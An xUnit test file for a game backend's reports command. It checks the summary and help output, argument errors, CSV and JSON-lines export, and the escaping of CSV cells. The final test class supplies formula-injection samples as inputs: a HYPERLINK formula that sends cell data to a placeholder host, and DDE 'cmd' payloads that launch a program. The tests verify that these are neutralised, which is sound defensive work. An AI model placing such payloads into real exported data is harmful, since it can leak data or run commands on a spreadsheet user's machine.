/*
 * Tests the reports command from outside and its two line formats from inside. For the command,
 * each case starts a backend with 250 generated reports, runs the built program as a child process
 * on the same database, and checks its exit code, standard output and error output. The expected
 * counts follow from the arithmetic of the fill loop, so the two must change together. The
 * JSON-lines and CSV tests need no backend: they pass one made-up row to the formatter and compare
 * the text.
 */
using System.Globalization;
using System.Text.Json;
using Xunit.Abstractions;

namespace Ringfall.Backend.Tests;

/// <summary>The maker's reports command, run as the program itself against stored reports on each engine.</summary>
public abstract class ReportsCommandTests(Engine engine, ITestOutputHelper output) : IAsyncLifetime
{
    public sealed class OnSqlite(ITestOutputHelper output) : ReportsCommandTests(Engine.Sqlite, output);
    public sealed class OnPostgres(ITestOutputHelper output) : ReportsCommandTests(Engine.Postgres, output);

    TestBackend backend = null!;
    bool ran;
    /// <summary>
    /// xUnit makes a new instance for each case, so the folder is not shared between cases.
    /// </summary>
    readonly string folder = Path.Combine(Path.GetTempPath(), "ringfall-reports-" + Guid.NewGuid().ToString("N"));

    public async Task InitializeAsync()
    {
        ran = TestPostgres.Available(engine, output);
        if (!ran) return;
        backend = await TestBackend.StartAsync(engine);
        Directory.CreateDirectory(folder);
        // Every fifth report carries -3, giving 50; i % 10 gives ten installs, of which device-0
        // and device-5 send only -3; i % 50 flags five reports; i = 7 alone has a load error. The
        // summary case relies on these counts.
        for (int i = 0; i < 250; i++)
        {
            var fields = Reports.Valid(i % 5 == 0 ? "-3" : (1 + i % 7).ToString(CultureInfo.InvariantCulture));
            fields["DeviceName"] = "device-" + (i % 10).ToString(CultureInfo.InvariantCulture);
            fields["levelSessionTime"] = i.ToString(CultureInfo.InvariantCulture);
            fields["MaxLoadError"] = i == 7 ? "{\"Code\":204,\"Message\":\"no fill, \\\"really\\\"\"}" : "";
            if (i % 50 == 0) fields["IsEmulator"] = "1";
            await backend.Store.AddAsync(new NewReport(ReportFields.Names.Select(n => fields[n]).ToArray(), 500, "Ringfall/1.0.0/1.0.0", DateTimeOffset.UtcNow));
        }
    }

    public async Task DisposeAsync()
    {
        if (!ran) return;
        await backend.DisposeAsync();
        if (Directory.Exists(folder)) Directory.Delete(folder, recursive: true);
    }

    (int Code, string Out, string Errors) RunReports(params string[] args)
    {
        var run = ChildProcess.Run(ChildProcess.Dotnet, [Path.Combine(AppContext.BaseDirectory, "Ringfall.Backend.dll"), "reports", .. args], TimeSpan.FromSeconds(60),
            // The database by its variable, so a password is never on a command line.
            start => start.Environment[BackendConfiguration.EnvironmentPrefix + "DATABASE"] = backend.Settings.DatabasePath);
        return (run.ExitCode, run.Output, run.Errors);
    }

    [Fact]
    public void SummaryPrintsWhatTheReportsSay()
    {
        if (!ran) return;
        var (code, text, errors) = RunReports("summary");
        Assert.True(code == 0, errors);
        Assert.StartsWith("250 reports from 10 installs in " + (engine == Engine.Postgres ? "PostgreSQL" : "SQLite"), text);
        foreach (var heading in new[] { "Reports per day", "Installs by highest level reached", "Reward and ad events by code", "Integrity flags", "Latest reports" })
            Assert.Contains(heading, text);
        // The bar needs at least one block here; for the single failed ad load below it may be
        // empty, as a count of 1 can be too short to draw.
        Assert.Matches(@"code -3\s+█+\s+50\n", text);
        Assert.Matches(@"IsEmulator\s+█+\s+5\n", text);
        Assert.Matches(@"ad load failed\s+█*\s+1\n", text);
        // On PostgreSQL the connection string from its password onwards must not appear in the
        // summary.
        Assert.DoesNotContain(backend.Settings.DatabasePath.Split("Password=").Last(), engine == Engine.Postgres ? text : "");
    }

    [Fact]
    public void HelpIsGeneratedAndAWrongCommandLineIsNamed()
    {
        if (!ran || engine != Engine.Sqlite) return;
        var (code, help, _) = RunReports("--help");
        Assert.Equal(0, code);
        foreach (var part in new[] { "--last <N>", "--db <DATABASE>", "summary", "export" }) Assert.Contains(part, help);
        var (last, newest, lastErrors) = RunReports("--last", "2");
        Assert.True(last == 0, lastErrors);
        // One line per report; the empty piece after the last newline is dropped.
        Assert.Equal(2, newest.Split('\n', StringSplitOptions.RemoveEmptyEntries).Length);
        // The first tuple spells out its array type, from which the bracketed lists after it take
        // theirs. Each wrong line must end with code 2 and name the culprit on the error output.
        foreach (var (args, named) in new[]
        {
            (new[] { "--lats", "2" }, "'--lats'"),
            (["--last", "-1"], "--last is not a whole number"),
            (["--last", "many"], "'many'"),
            (["export", "--out", "x.csv"], "'--format' is required"),
        })
        {
            var (bad, _, errors) = RunReports(args);
            Assert.Equal(2, bad);
            Assert.Contains(named, errors);
        }
    }

    [Theory]
    [InlineData("csv")]
    [InlineData("jsonl")]
    public void ExportWritesEveryReportWithAProgressBar(string format)
    {
        if (!ran) return;
        var file = Path.Combine(folder, "all." + format);
        var (code, _, errors) = RunReports("export", "--format", format, "--out", file);
        Assert.True(code == 0, errors);
        // Progress and the closing message are expected on the error output, not the standard one.
        Assert.Contains("[##############################] 100%  250 / 250", errors);
        Assert.Contains("Exported 250 reports", errors);
        var lines = File.ReadAllLines(file);
        if (format == "csv")
        {
            Assert.Equal("id,received_at,age,user_agent," + string.Join(",", ReportFields.Names), lines[0]);
            // The header plus 250 rows; a line break inside a cell would raise this count.
            Assert.Equal(251, lines.Length);
            // The error text's comma and quotes are quoted, so the row keeps its 27 columns.
            Assert.Contains(lines, l => l.Contains("\"{\"\"Code\"\":204,\"\"Message\"\":\"\"no fill, \\\"\"really\\\"\"\"\"}\"", StringComparison.Ordinal));
        }
        else
        {
            Assert.Equal(250, lines.Length);
            var ids = lines.Select(l => JsonDocument.Parse(l).RootElement.GetProperty("id").GetInt64()).ToList();
            Assert.Equal(ids.Order(), ids);
        }
        var (bad, _, badErrors) = RunReports("export", "--format", "xml");
        Assert.Equal(2, bad);
        Assert.Contains("Argument 'xml' not recognized. Must be one of:", badErrors);
    }
}

/// <summary>A JSON-lines export is read by the maker's own scripts: the row, then the 23 fields in the game's order, each exactly as received.</summary>
public sealed class JsonLinesExportTests
{
    [Fact]
    public void ALineHoldsTheRowThenEveryFieldInTheGamesOrder()
    {
        // Fields hold their own position as text, apart from two whose characters get escaped.
        var fields = ReportFields.Names.Select((n, i) => new KeyValuePair<string, string>(n, n switch
        {
            "DeviceName" => "Gönderildi \"phone\" <b>\u0001",
            "MaxLoadError" => "{\"Code\":204}",
            _ => i.ToString(CultureInfo.InvariantCulture),
        })).ToList();
        var line = ReportJson.Line(new StoredReport(42, "2026-01-02 10:00:00", 500, "Ringfall/1.0.0/1.0.0", fields));
        var expected = "{\"id\":42,\"receivedAt\":\"2026-01-02 10:00:00\",\"age\":500,\"userAgent\":\"Ringfall/1.0.0/1.0.0\",\"report\":{"
            + string.Join(",", ReportFields.Names.Select((n, i) => "\"" + n + "\":" + n switch
            {
                "DeviceName" => "\"G\\u00F6nderildi \\u0022phone\\u0022 \\u003Cb\\u003E\\u0001\"",
                "MaxLoadError" => "\"{\\u0022Code\\u0022:204}\"",
                _ => "\"" + i.ToString(CultureInfo.InvariantCulture) + "\"",
            })) + "}}";
        Assert.Equal(expected, line);
    }
}

/// <summary>A CSV export is opened in a spreadsheet: a cell a client sent must never run there as a formula.</summary>
public sealed class CsvExportCellsTests
{
    /// <summary>
    /// Signed numbers pass unchanged, while other values starting with =, +, -, @, tab or carriage
    /// return get a leading apostrophe. CSV quoting comes on top when the cell holds a quote, comma
    /// or carriage return, as in the HYPERLINK row. An = later in the text is left alone.
    /// </summary>
    [Theory]
    [InlineData("-3", "-3")]
    [InlineData("-4", "-4")]
    [InlineData("+12", "+12")]
    [InlineData("-0.5", "-0.5")]
    [InlineData("12", "12")]
    [InlineData("=HYPERLINK(\"http://x.example/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\"")]
    [InlineData("+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0")]
    [InlineData("-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0")]
    [InlineData("@SUM(1+1)", "'@SUM(1+1)")]
    [InlineData("\t=1+1", "'\t=1+1")]
    [InlineData("\r=1+1", "\"'\r=1+1\"")]
    [InlineData("a=1", "a=1")]
    public void ACellThatASpreadsheetWouldRunIsWrittenAsText(string value, string cell)
    {
        var fields = ReportFields.Names.Select(n => new KeyValuePair<string, string>(n, n == "DeviceName" ? value : "")).ToList();
        var line = ReportText.CsvLine(new StoredReport(1, "2026-01-02 10:00:00", 500, "Ringfall/1.0.0/1.0.0", fields));
        // The other fields are empty, so after the four row columns comes one comma for each field
        // before DeviceName.
        var prefix = "1,2026-01-02 10:00:00,500,Ringfall/1.0.0/1.0.0," + string.Concat(Enumerable.Repeat(",", ReportFields.Names.ToList().IndexOf("DeviceName")));
        // The closing comma proves that the cell ends there, and needs DeviceName not to be the
        // last field.
        Assert.StartsWith(prefix + cell + ",", line);
    }
}
